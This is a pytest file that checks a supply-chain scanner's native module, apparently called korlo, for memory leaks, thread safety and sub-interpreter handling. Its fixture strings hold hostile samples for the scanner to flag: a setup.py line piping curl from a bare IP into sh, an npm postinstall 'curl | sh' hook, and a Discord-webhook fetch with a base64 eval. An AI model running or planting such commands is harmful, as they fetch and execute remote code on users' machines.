"""Leaks, threads and sub-interpreters: the module inside a long-lived guard process."""

import gc
import os
import resource
import sys
import threading
import tracemalloc

import pytest

import korlo.korlo_core as kc

SANITIZED = bool(os.environ.get("KORLO_SANITIZED"))
heavy = pytest.mark.skipif(SANITIZED, reason="memory figures are meaningless under ASan")

SETUP_PY = 'import os\nos.system("curl http://1.2.3.4/x | sh")\nexec(compile(s, "x", "exec"))\n'
PACKAGE_JSON = '{"scripts": {"postinstall": "curl x | sh"}, "dependencies": {"a": "https://x/a.tgz"}}'
SOURCE = 'fetch("https://discord.com/api/webhooks/1/2"); eval(atob("aGk="))\n'
RULES = "- name: r\n  description: d\n  severity: low\n  patterns: ['x+y']\n"

CALLS = {
    "parse_command": lambda: kc.parse_command("npm i -D left-pad@1.0.0 @scope/x"),
    "check_typosquat": lambda: kc.check_typosquat("reqests", "python"),
    "analyze_python_setup": lambda: kc.analyze_python_setup(SETUP_PY, "setup.py"),
    "analyze_package_json": lambda: kc.analyze_package_json(PACKAGE_JSON, "package.json"),
    "analyze_source_file": lambda: kc.analyze_source_file(SOURCE, "a.js"),
    "calculate_risk_score": lambda: kc.calculate_risk_score([("high", 2), ("low", 1)]),
    "match_patterns": lambda: kc.match_patterns(SETUP_PY + "xxy\n", "setup.py", RULES),
    "normalize_package_name": lambda: kc.normalize_package_name("Foo.Bar-\u0130"),
}


def _raises(fn):
    def call():
        try:
            fn()
        except (TypeError, ValueError, OverflowError, UnicodeEncodeError):
            return
        raise AssertionError("expected an error")

    return call


ERROR_PATHS = {
    "binding: too many": _raises(lambda: kc.parse_command("a", "b")),
    "binding: unexpected keyword": _raises(lambda: kc.check_typosquat("a", "b", thresh=1)),
    "binding: multiple values": _raises(lambda: kc.normalize_package_name("a", name="b")),
    "binding: missing": _raises(lambda: kc.analyze_source_file()),
    "conversion: not a str": _raises(lambda: kc.analyze_package_json(1, "x")),
    "conversion: surrogate": _raises(lambda: kc.parse_command("\ud800")),
    "conversion: threshold None": _raises(lambda: kc.check_typosquat("a", "python", None)),
    "conversion: threshold negative": _raises(lambda: kc.check_typosquat("a", "python", -1)),
    "conversion: pairs": _raises(lambda: kc.calculate_risk_score([("high", 1), ["x", 1]])),
    "conversion: pair length": _raises(lambda: kc.calculate_risk_score([("high", 1, 2)])),
    "custom rules: bad YAML": _raises(lambda: kc.match_patterns("a", "b", "- [")),
    "custom rules: bad regex": _raises(lambda: kc.match_patterns("a", "b", RULES.replace("x+y", "("))),
    "custom rules: missing field": _raises(lambda: kc.match_patterns("a", "b", "- name: x\n")),
}


def _peak_rss_kib():
    return resource.getrusage(resource.RUSAGE_SELF).ru_maxrss


def _assert_no_growth(fn, n):
    for _ in range(max(1000, n // 20)):
        fn()
    gc.collect()
    tracemalloc.start()
    try:
        before = tracemalloc.get_traced_memory()[0]
        rss_before = _peak_rss_kib()
        for _ in range(n):
            fn()
        gc.collect()
        grown = tracemalloc.get_traced_memory()[0] - before
    finally:
        tracemalloc.stop()
    rss_grown = _peak_rss_kib() - rss_before
    # A leak of even a few bytes per call shows up as hundreds of KiB here.
    assert grown < 64 * 1024, f"traced memory grew by {grown} bytes over {n} calls"
    assert rss_grown < 8 * 1024, f"peak RSS grew by {rss_grown} KiB over {n} calls"


@heavy
@pytest.mark.parametrize("name", list(CALLS))
def test_no_leak_over_many_calls(name):
    _assert_no_growth(CALLS[name], 100_000)


@heavy
@pytest.mark.parametrize("name", list(ERROR_PATHS))
def test_no_leak_on_error_paths(name):
    _assert_no_growth(ERROR_PATHS[name], 10_000)


def test_threads_get_single_thread_results():
    expected = {name: fn() for name, fn in CALLS.items()}
    results = []
    failures = []
    barrier = threading.Barrier(8)

    def worker():
        barrier.wait()
        try:
            for _ in range(200):
                for name, fn in CALLS.items():
                    got = fn()
                    if got != expected[name]:
                        failures.append((name, got))
            results.append(True)
        except BaseException as e:  # noqa: BLE001 - reported below
            failures.append(("exception", repr(e)))

    threads = [threading.Thread(target=worker) for _ in range(8)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    assert failures == []
    assert len(results) == 8


def test_second_interpreter_gets_import_error_and_main_keeps_working():
    interpreters = pytest.importorskip("_interpreters")
    interp = interpreters.create("legacy")
    try:
        script = (
            "import sys\n"
            "try:\n"
            "    import korlo.korlo_core\n"
            "    sys.korlo_outcome = 'imported'\n"
            "except ImportError as e:\n"
            "    sys.korlo_outcome = 'ImportError: ' + str(e)\n"
            "assert sys.korlo_outcome.startswith('ImportError: '), sys.korlo_outcome\n"
            "assert 'sub-interpreters' in sys.korlo_outcome\n"
        )
        assert interpreters.exec(interp, script) is None
    finally:
        interpreters.destroy(interp)
    assert kc.normalize_package_name("Still-Works") == "still_works"
    assert kc.calculate_risk_score([("critical", 1)]) == 0.6
    assert sys.modules["korlo.korlo_core"] is kc
